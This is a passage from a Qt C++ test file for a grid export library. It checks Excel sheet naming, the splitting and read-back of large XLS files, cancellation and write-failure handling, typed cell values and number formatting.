    // The last row must keep "a", "b" and "c" with both controls marked as U+FFFD, not cut at the
    // NUL.
    QCOMPARE(rows[UnsafeRows].toArray()[0].toString(), UnsafeTexts[8]);
}

void TestGridExport::sheetsOnePerGrid_data()
{
    QTest::addColumn<QString>("file");
    QTest::newRow("xls") << "two.xls";
    QTest::newRow("xlsx") << "two.xlsx";
}

void TestGridExport::sheetsOnePerGrid()
{
    QFETCH(QString, file);
    const LargeSource small(3);
    const QString path = m_dir.filePath(file);
    QString error;
    // The same grid twice: the second sheet's name gets " (2)", as read back below.
    QVERIFY2(GridExport::saveSheets({m_source.get(), &small, m_source.get()}, path, GridExport::formatForFile(path),
                                    {}, &error),
             qPrintable(error));
    const QJsonArray sheets = ExportReaders::read(QFileInfo(path).suffix(), path);
    QCOMPARE(sheets.size(), 3);
    QCOMPARE(sheets[0].toObject()["name"].toString(), QString("DBGridEhExport"));
    QCOMPARE(sheets[1].toObject()["name"].toString(), QString("Большой"));
    QCOMPARE(sheets[2].toObject()["name"].toString(), QString("DBGridEhExport (2)"));
    compareRows(sheets[0].toObject()["rows"].toArray(), expectedValues());
    compareRows(sheets[2].toObject()["rows"].toArray(), expectedValues());
    const QJsonArray rows = sheets[1].toObject()["rows"].toArray();
    // Two title rows, three data rows and the footer. rows[4] is data row 2: its text says №3 and
    // its date is 2026-01-01 plus two days.
    QCOMPARE(rows.size(), 2 + 3 + 1);
    QCOMPARE(rows[4].toArray()[1].toString(), QString("Строка №3 — платеж"));
    QCOMPARE(rows[4].toArray()[4].toString(), QString("D:2026-01-03"));
}

void TestGridExport::sheetNameKeepsTheTail_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("tail");
    QTest::addColumn<QString>("name");
    QTest::newRow("fits") << "Движение за день" << "05.06.2006" << "Движение за день 05.06.2006";
    // "Остатки на начало дня" plus a blank and the ten-character day is 32 characters, one over
    // the 31 limit, so the last word goes and the day stays whole.
    QTest::newRow("one character too long: cut at a word end")
        << "Остатки на начало дня" << "05.06.2006" << "Остатки на начало 05.06.2006";
    // A single word is cut to 20 characters, leaving room for a blank and the 10-character tail:
    // 31 in all.
    QTest::newRow("one long word") << "Расшифровкадоходовирасходов" << "05.06.2006" << "Расшифровкадоходовир 05.06.2006";
    QTest::newRow("characters Excel refuses") << "Доходы/расходы [план]: итог?" << "01.06.2006"
                                              << "Доходы_расходы 01.06.2006";
    QTest::newRow("tail with slashes") << "Остатки" << "05/06/2006" << "Остатки 05_06_2006";
    QTest::newRow("no tail") << "Утверждение заявок по всем филиалам компании" << ""
                             << "Утверждение заявок по всем";
}

// A sheet named after a caption and a day keeps the day whole within Excel's 31 characters.
void TestGridExport::sheetNameKeepsTheTail()
{
    QFETCH(QString, text);
    QFETCH(QString, tail);
    QFETCH(QString, name);
    const QString made = GridWriters::sheetName(text, tail);
    QCOMPARE(made, name);
    QVERIFY(made.size() <= 31);
    // A single name needs no suffix to be unique.
    QCOMPARE(GridWriters::uniqueSheetNames({made}), QStringList{made});
}

void TestGridExport::largeXlsSplitsAndReadsBack()
{
    // 70 000 rows: more than a sheet holds, a string table of many CONTINUE records, and a file
    // whose FAT needs more than the header's 109 sectors (the DIFAT).
    const int n = 70000;
    const LargeSource large(n);
    const QString path = write(QStringLiteral("large.xls"), large);
    QVERIFY(!path.isEmpty());
    QFile f(path);
    QVERIFY(f.open(QIODevice::ReadOnly));
    const QByteArray head = f.read(512);
    // The compound file header gives the FAT sector count at offset 44 and the DIFAT sector count
    // at 72. The header lists at most 109 FAT sectors itself, so more than that needs DIFAT
    // sectors.
    QVERIFY(qFromLittleEndian<quint32>(head.constData() + 44) > 109); // FAT sectors
    QVERIFY(qFromLittleEndian<quint32>(head.constData() + 72) > 0);   // DIFAT sectors
    f.close();

    const QJsonArray sheets = ExportReaders::read(QStringLiteral("xls"), path);
    QCOMPARE(sheets.size(), 2);
    QCOMPARE(sheets[0].toObject()["name"].toString(), QString("Большой"));
    QCOMPARE(sheets[1].toObject()["name"].toString(), QString("Большой (2)"));
    const QJsonArray first = sheets[0].toObject()["rows"].toArray();
    const QJsonArray second = sheets[1].toObject()["rows"].toArray();
    // A sheet holds 65536 rows, two of them titles, so the first sheet takes 65534 data rows. The
    // second gets the titles again, the remaining 70000 - 65534 = 4466 rows and the footer: 4469.
    QCOMPARE(first.size(), 65536);
    const int onFirst = 65536 - 2;
    QCOMPARE(second.size(), 2 + (n - onFirst) + 1);
    QCOMPARE(second[1].toArray()[1].toString(), QString("Текст")); // the title rows again
    auto check = [&](int row) {
        const QJsonArray r = row < onFirst ? first[row + 2].toArray() : second[row - onFirst + 2].toArray();
        for (int c = 0; c < large.columnCount(); ++c) {
            const QVariant v = large.value(row, c);
            QVariant want = v;
            // Values are converted to the reader's forms: dates to "D:" plus the ISO date, other
            // non-text values to doubles.
            if (v.typeId() == QMetaType::QDate)
                want = "D:" + v.toDate().toString(Qt::ISODate);
            else if (v.typeId() != QMetaType::QString)
                want = v.toDouble();
            if (!sameCell(r[c].toVariant(), want))
                return false;
        }
        return true;
    };
    // Every row is compared, not a sample, so a fault in any string-table piece shows.
    for (int row = 0; row < n; ++row)
        if (!check(row))
            QFAIL(qPrintable(QStringLiteral("row %1 differs").arg(row)));
    const QVariantList footer = second.last().toArray().toVariantList();
    QCOMPARE(footer.value(0).toString(), QString("Итого"));
    QCOMPARE(footer.value(2).toDouble(), large.footerValue(2).toDouble());
}

void TestGridExport::cancelKeepsOlderFile_data()
{
    QTest::addColumn<QString>("suffix");
    for (const char *s : {"htm", "txt", "rtf", "xls", "xlsx", "csv"})
        QTest::newRow(s) << s;
}

void TestGridExport::cancelKeepsOlderFile()
{
    QFETCH(QString, suffix);
    QTemporaryDir dir;
    const LargeSource source(3000);
    const QString older = dir.filePath("older." + suffix);
    {
        QFile f(older);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write("older");
    }
    const QString fresh = dir.filePath("fresh." + suffix);
    qint64 asked = 0;
    // Stops once half the rows are done. The same callback serves both saves, so `asked` counts
    // them together.
    const WorkProgress stopHalfway = [&](qint64 done, qint64 total) {
        ++asked;
        return done < total / 2;
    };
    for (const QString &path : {older, fresh}) {
        QString error = "x";
        bool cancelled = false;
        // Cancelling is no failure: the error stays empty and `cancelled` is set, whether the
        // target exists or not.
        QVERIFY(!GridExport::save(source, path, GridExport::formatForFile(path), {}, stopHalfway, &error, &cancelled));
        QVERIFY(cancelled);
        QVERIFY(error.isEmpty());
    }
    QVERIFY(asked > 2);
    QVERIFY(!QFile::exists(fresh));
    QFile f(older);
    QVERIFY(f.open(QIODevice::ReadOnly));
    QCOMPARE(f.readAll(), QByteArray("older"));
    // Listing hidden files too shows that no partial or temporary file remains next to the older
    // one.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{"older." + suffix});

    // Not cancelled, the progress has seen every row.
    qint64 last = -1, total = -1;
    QVERIFY(GridExport::save(source, fresh, GridExport::formatForFile(fresh), {},
                             [&](qint64 done, qint64 all) {
                                 last = done;
                                 total = all;
                                 return true;
                             }));
    // Progress counts rows: the total is the 3000 rows, and the last report reaches it.
    QCOMPARE(total, 3000);
    QCOMPARE(last, 3000);
}

void TestGridExport::writeFailureIsReported()
{
    const QString path = m_dir.filePath(QStringLiteral("missing/folder/report.xls"));
    QString error;
    bool cancelled = true;
    // The folder does not exist. The save reports an error naming the file and does not claim a
    // cancel.
    QVERIFY(!GridExport::save(*m_source, path, ExportFormat::Xls, {}, {}, &error, &cancelled));
    QVERIFY(!cancelled);
    QVERIFY2(error.contains(QStringLiteral("report.xls")), qPrintable(error));
    // Format None writes nothing, whatever the suffix.
    QVERIFY(!GridExport::save(*m_source, m_dir.filePath("r.doc"), ExportFormat::None, {}, {}, &error));
    QVERIFY(!QFile::exists(m_dir.filePath("r.doc")));
    // An empty grid list fails with an error and creates no file.
    QVERIFY(!GridExport::saveSheets({}, m_dir.filePath("none.xls"), ExportFormat::Xls, {}, &error));
    QVERIFY(!error.isEmpty());
    QVERIFY(!QFile::exists(m_dir.filePath("none.xls")));
}

QTEST_MAIN(TestGridExport)
// Exports read cells from a data set's storage by kind; every cell must come out as value()
// gives it, and a text marked as shown must be the shown text.
void TestGridExport::typedReadGivesTheValue()
{
    DataSet edges(&m_connection, QStringLiteral("DataSetEdges"));
    edges.setCommandText(QStringLiteral(
        "SELECT CAST(0.1 AS DOUBLE) AS D, CAST(12345678901234567.89 AS DECIMAL(20,2)) AS M, "
        "CAST(29243348510000000001 AS DECIMAL(20,0)) AS A, DATE '2006-06-05' AS DT, 'ООО \"Ромашка\"' AS T, 5 AS I "
        "UNION ALL SELECT 0.30000000000000004e0, 1.50, 9007199254740993, NULL, 'ООО \"Ромашка\"', -7 "
        "UNION ALL SELECT 1e20, -0.01, 100, DATE '1899-12-31', NULL, NULL "
        "UNION ALL SELECT NULL, NULL, NULL, NULL, '', 0 "
        "UNION ALL SELECT -1234.5, 999999999999999.99, 12345678901234, DATE '2026-12-13', 'x\ty', 2"));
    edges.open();
    QCOMPARE(edges.rowCount(), 5);
    const QVector<GridColumnDef> columns{column("D", "D", 50), column("M", "M", 50, "### ##0.00"), column("A", "A", 50),
                                         column("DT", "DT", 50), column("T", "T", 50), column("I", "I", 50)};
    const DataSetGridSource source(QStringLiteral("DBGridEhEdges"), edges, columns);
    // The edge rows plus both fixture grids, each cell checked both ways.
    for (const GridSource *s : {static_cast<const GridSource *>(&source), static_cast<const GridSource *>(m_source.get()),
                                static_cast<const GridSource *>(m_unsafe.get())}) {
        for (int r = 0; r < s->rowCount(); ++r) {
            for (int c = 0; c < s->columnCount(); ++c) {
                const GridValue typed = s->typedValue(r, c);
                const GridValue general = GridSourceValue::fromVariant(s->value(r, c));
                const QString where = QStringLiteral("%1 row %2 column %3").arg(s->name()).arg(r).arg(c);
                QVERIFY2(typed.kind == general.kind, qPrintable(where));
                QVERIFY2(typed.integer == general.integer && typed.date == general.date && typed.text == general.text,
                         qPrintable(where));
                // signbit tells -0.0 from 0.0, which == cannot, and two NaNs count as equal even
                // though NaN never equals itself.
                QVERIFY2(std::signbit(typed.number) == std::signbit(general.number)
                             && (typed.number == general.number || (std::isnan(typed.number) && std::isnan(general.number))),
                         qPrintable(where));
                // A typed value marked as shown must hold exactly the grid's display text.
                if (typed.shown)
                    QVERIFY2(typed.text == s->text(r, c), qPrintable(where));
            }
        }
    }
}

// Numbers' texts made without Qt's slow paths are Qt's texts: shortest (sdval) and the plain
// number of a whole value or a format's decimals (CSV).
void TestGridExport::numberTextsAsQtWritesThem()
{
    // Fixed edge cases: signed zero, the points where shortest texts switch to exponent form,
    // values beyond 15 digits, 0.1 and its sum error, and large whole amounts.
    QVector<double> values{0.0, -0.0, 1e-5, 0.0001, 0.001, 10000, 100000, 1e15, 1e16, 1e21, 123456789012345678.0,
                           1.5e-7, 0.1, 0.30000000000000004, 26000764288280, -1000000, 38714.5, 999999999999999.0};
    quint64 seed = 1;
    // A 64-bit linear congruential step from seed 1 that wraps modulo 2^64, so every run tests the
    // same values.
    auto next = [&] { return seed = seed * 6364136223846793005ull + 1442695040888963407ull; };
    for (int i = 0; i < 20000; ++i) {
        // Amounts in cents between -5e8 and 5e8. Whole hundreds times a power of ten up to 10^11,
        // with either sign, and fractions below 1000 divided by it follow.
        values << double(qint64(next() % 100000000000ull) - 50000000000ll) / 100.0;
        qint64 power = 1;
        for (int k = int(next() % 12); k > 0; --k)
            power *= 10;
        values << double(qint64(next() % 1000) * power) * ((next() & 1) ? -1 : 1) << double(next() % 1000) / double(power);
        quint64 bits = next();
        double any = 0;
        // Random bit patterns taken as doubles cover every exponent; infinities and NaNs are
        // skipped.
        memcpy(&any, &bits, sizeof any);
        if (std::isfinite(any))
            values << any;
    }
    for (double v : values) {
        QCOMPARE(ExportTable::shortestNumber(v), QString::number(v, 'g', QLocale::FloatingPointShortest));
        // Only whole values below 1e15 are checked, where 15 significant digits print them without
        // exponent. The replace turns -0.0's "-0" into "0"; other whole values never contain "-0".
        if (std::trunc(v) == v && std::fabs(v) < 1e15)
            QCOMPARE(ExportTable::plainNumber(v, QString(), QLatin1Char('.')),
                     QString::number(v, 'g', 15).replace(QLatin1String("-0"), QLatin1String("0")));
    }
}

#include "tst_gridexport.moc"
